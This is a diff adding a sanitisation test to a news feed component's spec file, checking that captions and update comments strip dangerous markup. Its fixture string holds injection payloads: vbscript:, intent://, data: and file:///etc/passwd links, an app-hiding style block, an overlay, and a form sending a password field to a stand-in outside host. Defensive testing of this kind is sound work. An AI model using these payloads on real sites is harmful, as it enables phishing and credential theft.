@@ -743,6 +743,39 @@ describe('NewsFeedComponent', () => {
       ]);
     });
 
+    describe('server markup in captions and update comments', () => {
+      const HOSTILE =
+        '<b>Final</b> <a href="vbscript:msgbox(1)">v</a><a href="intent://x#Intent;end">i</a>' +
+        '<a href="file:///etc/passwd">f</a><a href="data:text/html,hi">d</a>' +
+        '<a href="https://torvik-ravens.org/recap">recap</a>' +
+        '<style>ion-app{display:none}</style><p style="position:fixed">cover</p>' +
+        '<form action="https://collect.example.net/"><input name="pw"></form>';
+      it.each([
+        [
+          'a photo post caption',
+          '.caption',
+          new SocialPost({ id: 5, feed_type: 'instagram', caption: HOSTILE, time_ago: 'now' }),
+        ],
+        [
+          'a score update comment',
+          '.comments',
+          new ScoreUpdate({ id: 6, feed_type: 'score', comments: HOSTILE, created_at: STAMP }),
+        ],
+        [
+          'an event update comment',
+          '.comments',
+          new EventUpdate({ id: 7, feed_type: 'event_update', event_id: 8, comments: HOSTILE }),
+        ],
+      ])('%s keeps web links and plain markup only', (_, selector, entry) => {
+        const shown = render([entry as FeedEntry], []).querySelector(selector);
+        expect(shown?.querySelector('b')?.textContent).toBe('Final');
+        expect(
+          Array.from(shown?.querySelectorAll('a') ?? [], (a) => a.getAttribute('href')),
+        ).toEqual([null, null, null, null, 'https://torvik-ravens.org/recap']);
+        expect(shown?.querySelectorAll('style, form, input, [style]')).toHaveLength(0);
+      });
+    });
+
     it.each([
       ['a link', new NewsItem({ id: 1, feed_type: 'links', title: 'L' })],
       ['a facebook post', new SocialPost({ id: 2, feed_type: 'facebook' })],
